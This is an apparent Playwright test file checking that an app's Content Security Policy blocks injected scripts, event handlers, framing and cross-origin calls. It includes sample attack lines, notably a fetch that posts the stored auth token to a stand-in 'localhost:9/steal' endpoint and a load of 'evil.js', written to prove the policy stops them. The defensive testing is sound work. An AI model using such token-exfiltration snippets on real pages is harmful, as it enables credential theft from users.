import { type Page } from '@playwright/test';
import { expect, test } from './support';

/** What an injected script might try, each with the directive that stops it. */
const ATTEMPTS: [string, string, (page: Page) => Promise<unknown>][] = [
  [
    'an inline script',
    'script-src',
    (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = 'window.__ran = true;';
        document.body.append(script);
      }),
  ],
  [
    'a script from another origin',
    'script-src',
    (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.src = 'http://localhost:9/evil.js';
        script.onload = () => ((window as unknown as { __ran: boolean }).__ran = true);
        document.body.append(script);
      }),
  ],
  [
    'an inline event handler',
    'script-src',
    (page) =>
      page.evaluate(() => {
        const image = document.createElement('img');
        image.setAttribute('onerror', 'window.__ran = true');
        image.src = 'data:,broken';
        document.body.append(image);
      }),
  ],
  [
    'a call to another origin',
    'connect-src',
    (page) =>
      page.evaluate(() =>
        fetch('http://localhost:9/steal', { method: 'POST', body: localStorage.getItem('CapacitorStorage.token') })
          .then(() => ((window as unknown as { __ran: boolean }).__ran = true))
          .catch(() => undefined),
      ),
  ],
  [
    'framing the app',
    'frame-ancestors',
    (page) =>
      page.evaluate(() => {
        const frame = document.createElement('iframe');
        frame.src = '/welcome';
        document.body.append(frame);
      }),
  ],
];

for (const [attempt, directive, run] of ATTEMPTS) {
  test(`the served policy refuses ${attempt}, and the test support records it`, async ({ page, policyViolations }) => {
    await page.goto('/welcome');
    await expect(page.getByRole('button', { name: 'Login', exact: true })).toBeVisible();
    expect(policyViolations).toEqual([]);
    await run(page);
    await expect.poll(() => policyViolations.join('\n')).toContain(directive);
    expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined();
    // Recorded on purpose: the support would fail this test for it.
    policyViolations.length = 0;
  });
}
